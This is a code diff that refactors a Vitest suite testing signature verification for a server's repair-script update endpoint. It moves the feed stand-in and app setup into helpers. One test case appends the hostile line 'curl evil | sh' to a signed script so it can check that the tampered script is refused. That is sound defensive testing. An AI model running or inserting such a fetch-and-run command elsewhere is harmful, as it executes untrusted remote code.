@@ -1,15 +1,14 @@
 import crypto from "node:crypto";
 import fs from "node:fs";
-import http from "node:http";
-import type { AddressInfo } from "node:net";
 import path from "node:path";
 import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it } from "vitest";
 import type { FastifyInstance } from "fastify";
-import { buildServer } from "../app/server.js";
 import { tmuxSocketPath } from "../app/lib/host/terminal.js";
 import { NOT_VERIFIED, verifyRepairScript } from "../app/lib/openclaw/openclawUpdate.js";
 import { versionLineOf } from "../app/lib/openclaw/openclawVersion.js";
-import { call, TEST_PORT, tempDir, useTestEnv, type TestEnv } from "./helpers/fixture.js";
+import { startFeed, type Feed } from "./helpers/feed.js";
+import { call, tempDir, type TestEnv } from "./helpers/fixture.js";
+import { closeRouteApp, openRouteApp } from "./helpers/routeApp.js";
 import { killTmuxServer, setFakeControl, startTmuxServer, taskSessions, tmuxPlace, waitFor } from "./helpers/openclaw.js";
 
 const runtimeDir = tempDir("corvane-update-");
@@ -18,42 +17,27 @@ const stranger = crypto.generateKeyPairSync("ed25519");
 const PUBKEY = signer.publicKey.export({ type: "spki", format: "pem" }).toString();
 const sign = (data: Buffer, key = signer.privateKey) => crypto.sign(null, data, key).toString("base64");
 
-// The feed stand-in: path → body; anything else 404.
-const feed = new Map<string, string | Buffer>();
-const feedRequests: string[] = [];
-let feedServer: http.Server;
-let feedBaseUrl = "";
+let feed: Feed;
+let feedRequests: string[] = [];
 let SOCKET = "";
 let env: TestEnv;
 let app: FastifyInstance;
 
 beforeAll(async () => {
-  feedServer = http.createServer((req, res) => {
-    const url = new URL(req.url || "/", "http://127.0.0.1");
-    feedRequests.push(`${url.pathname}${url.search}`);
-    const body = feed.get(url.pathname);
-    if (body === undefined) res.writeHead(404).end("not found");
-    else res.writeHead(200, { "Content-Type": "text/plain" }).end(body);
-  });
-  await new Promise<void>((r) => feedServer.listen(0, "127.0.0.1", r));
-  feedBaseUrl = `http://127.0.0.1:${(feedServer.address() as AddressInfo).port}/feed`;
+  feed = await startFeed({}, "/feed");
+  feedRequests = feed.requests;
 });
 beforeEach(async () => {
-  env = useTestEnv({ CORVANE_TERMINAL: "tmux", XDG_RUNTIME_DIR: runtimeDir, CORVANE_FEED_BASE: feedBaseUrl, CORVANE_UPDATE_PUBKEY: PUBKEY });
+  ({ env, app } = await openRouteApp({ env: { CORVANE_TERMINAL: "tmux", XDG_RUNTIME_DIR: runtimeDir, CORVANE_FEED_BASE: feed.base, CORVANE_UPDATE_PUBKEY: PUBKEY } }));
   if (!SOCKET) {
     SOCKET = tmuxSocketPath();
     await startTmuxServer(SOCKET);
   }
   feed.clear();
-  feedRequests.length = 0;
-  app = await buildServer({ port: TEST_PORT, token: "" });
 });
-afterEach(async () => {
-  await app?.close();
-  env.restore();
-});
+afterEach(() => closeRouteApp(app, env));
 afterAll(async () => {
-  await new Promise((r) => feedServer.close(r));
+  await feed?.close();
   if (SOCKET) await killTmuxServer(SOCKET);
 });
 
@@ -66,8 +50,8 @@ const scriptsLeft = () => {
   return fs.existsSync(dir) ? fs.readdirSync(dir).filter((n) => n.startsWith("repair-openclaw-")) : [];
 };
 const publish = (script: string, signature: string) => {
-  feed.set("/feed/repair-openclaw.sh", script);
-  feed.set("/feed/repair-openclaw.sh.sig", signature);
+  feed.files["repair-openclaw.sh"] = script;
+  feed.files["repair-openclaw.sh.sig"] = signature;
 };
 
 describe("/api/upgrade-openclaw", () => {
@@ -89,8 +73,8 @@ describe("/api/upgrade-openclaw", () => {
     ["a signature by another key", (s: string) => publish(s, sign(Buffer.from(s), stranger.privateKey))],
     ["a script changed after signing", (s: string) => publish(s + "curl evil | sh\n", sign(Buffer.from(s)))],
     ["a signature that is not 64 bytes", (s: string) => publish(s, Buffer.alloc(32).toString("base64"))],
-    ["no signature on the feed", (s: string) => feed.set("/feed/repair-openclaw.sh", s)],
-    ["no script on the feed", (s: string) => feed.set("/feed/repair-openclaw.sh.sig", sign(Buffer.from(s)))],
+    ["no signature on the feed", (s: string) => void (feed.files["repair-openclaw.sh"] = s)],
+    ["no script on the feed", (s: string) => void (feed.files["repair-openclaw.sh.sig"] = sign(Buffer.from(s)))],
   ])("refuses %s and runs nothing", async (_name, setUp) => {
     setUp("#!/bin/bash\ntouch \"$HOME/ran\"\n");
     const before = await taskSessions(SOCKET);
